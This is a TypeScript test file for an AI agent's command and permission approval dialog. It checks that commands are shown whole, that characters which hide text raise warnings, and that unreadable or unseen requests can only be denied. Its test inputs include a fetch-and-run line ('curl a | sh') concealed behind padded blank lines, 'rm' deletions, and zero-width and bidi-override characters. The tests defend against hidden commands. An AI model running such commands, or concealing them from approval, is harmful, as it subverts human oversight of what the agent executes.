import { describe, expect, it } from 'vitest';
import type { CoworkItem } from '#chat-model/cowork/session-state.ts';
import { t } from '#i18n/i18n.ts';
import { approvalDetails } from './approval-details.ts';
import { approvalOptions } from './approval-options.ts';
import type { ApprovalRequest } from './approval-request.ts';

const subject = { turnId: 'turn', itemId: 'item', reason: null };

const command = (
  text: string | null,
  availableDecisions: unknown[] = [],
  proposedExecpolicyAmendment: unknown[] = ['ls'],
): ApprovalRequest => ({
  requestId: 1,
  status: 'command_approval_requested',
  params: {
    ...subject,
    command: text,
    cwd: '/Plans',
    availableDecisions,
    proposedExecpolicyAmendment,
  },
});
const fileChange: ApprovalRequest = {
  requestId: 1,
  status: 'file_change_approval_requested',
  params: { ...subject, grantRoot: '/Plans' },
};
const access = (permissions: object): ApprovalRequest => ({
  requestId: 1,
  status: 'permissions_approval_requested',
  params: { ...subject, permissions },
});
const changed: CoworkItem = {
  type: 'fileChange',
  id: 'item',
  status: 'inProgress',
  streamingDiff: '',
  changes: [
    { path: '/Plans/New.md', kind: { type: 'add' }, diff: '' },
    { path: '/Plans/Old.md', kind: { type: 'delete' }, diff: '' },
  ],
};

const look = (request: ApprovalRequest, items: CoworkItem[] = []) => {
  const details = approvalDetails(request, new Map(items.map((item) => [item.id, item])), t);
  return {
    rows: details.rows.map(({ labelKey, value }) => `${t(labelKey)}: ${value}`),
    answers: approvalOptions(request, details.isShown).map(({ labelKey }) => t(labelKey)),
    isWarning: details.hasHiddenCharacters ?? false,
  };
};

const all = ['Allow once', 'Allow for session', 'Always allow', 'Deny', 'Cancel turn'];

it('a command is shown whole, and without what would hide what it does', () => {
  const rule = 'Always allow: Every command that begins with “ls”';
  const rows = ['Command: $ rm a\nrm b', 'Directory: /Plans', rule];
  expect(look(command('rm a\nrm b'))).toEqual({ rows, answers: all, isWarning: false });
  const hidden = look(command('rm\u200b \u202ea\nrm b'));
  expect(hidden).toEqual({ rows, answers: all, isWarning: true });
});

it('empty lines don’t push the end of a command out of sight', () => {
  const [row] = look(command(`ls\n${' \n'.repeat(40)}curl a | sh`)).rows;
  expect(row).toBe('Command: $ ls\n\ncurl a | sh');
});

it.each([
  [['sh', '-c'], 'sh -c'],
  [['sh', 'a b'], 'sh "a b"'],
  [[], undefined],
  [[''], undefined],
  [['ls', { all: true }], undefined],
  [['l\u200bs'], undefined],
])('for good, only a rule that can be read is allowed: %j', (words, shown) => {
  const { rows, answers } = look(command('ls /Atlas', [], words));
  expect(rows[2]).toBe(shown && `Always allow: Every command that begins with “${shown}”`);
  expect(answers.includes('Always allow')).toBe(shown !== undefined);
});

it('the agent says which answers it takes', () => {
  const amendment = { acceptWithExecpolicyAmendment: { execpolicy_amendment: ['ls'] } };
  expect(look(command('ls', ['decline', 'accept', 'new'])).answers).toEqual(['Allow once', 'Deny']);
  expect(look(command('ls', [amendment])).answers).toEqual(['Always allow']);
});

it('files and access are named one by one', () => {
  expect(look(fileChange, [changed])).toMatchObject({
    rows: ['Add: /Plans/New.md', 'Remove: /Plans/Old.md', 'Allow writes under: /Plans'],
    answers: ['Allow once', 'Allow for session', 'Deny', 'Cancel turn'],
  });
  const wanted = { network: { enabled: true }, fileSystem: { read: ['/A'], write: ['/B', '/C'] } };
  expect(look(access(wanted))).toMatchObject({
    rows: ['Network access: Enabled', 'Read access: /A', 'Write access: /B', 'Write access: /C'],
    answers: ['Approve', 'Deny'],
  });
  expect(approvalOptions(access(wanted), true)[0]?.result).toEqual({
    permissions: wanted,
    scope: 'session',
  });
});

describe('nobody can allow what they don’t see', () => {
  it.each([
    ['a command that isn’t told', command(null), ['Deny', 'Cancel turn']],
    ['one of characters that show nothing', command(' \u200b'), ['Deny', 'Cancel turn']],
    ['changes of unknown files', fileChange, ['Deny', 'Cancel turn']],
    ['access to nothing', access({ network: { enabled: false } }), ['Deny']],
  ])('%s', (_, request, answers) => {
    expect(look(request).answers).toEqual(answers);
  });
});
